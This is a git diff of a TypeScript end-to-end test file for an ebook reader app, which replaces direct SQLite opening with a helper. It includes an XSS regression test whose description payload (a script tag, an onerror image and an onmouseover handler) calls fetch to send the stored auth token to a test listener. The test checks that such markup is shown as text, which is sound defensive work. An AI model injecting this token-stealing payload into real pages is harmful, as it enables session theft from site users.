@@ -1,8 +1,7 @@
 import http from 'node:http';
 import type { AddressInfo } from 'node:net';
-import { join } from 'node:path';
-import Database from 'better-sqlite3';
 import type { Page } from 'playwright-core';
+import { openDatabase } from '../server/src/db/openDatabase';
 import { eventually, signInFromFirstLaunch, startStack, type Stack } from './harness';
 import { openEbook } from './readerHelpers';
 
@@ -58,7 +57,7 @@ describe('the site pages beside the app', () => {
   it('a description with a script, a handler and markup is shown as text and runs nothing', async () => {
     const steal = `fetch("${listener.url}/?token="+localStorage.getItem("vokra.secure.token"));window.stolen=1`;
     const description = `<p>Начало</p><script>${steal}</script><img src=x onerror='${steal}'><b onmouseover='${steal}'>жирный</b>`;
-    const db = new Database(join(stack.dataDir, 'vokra.sqlite'));
+    const db = openDatabase(stack.dataDir);
     db.prepare("UPDATE books SET description_ru = ? WHERE slug = 'pikovaya-dama'").run(description);
     db.close();
 
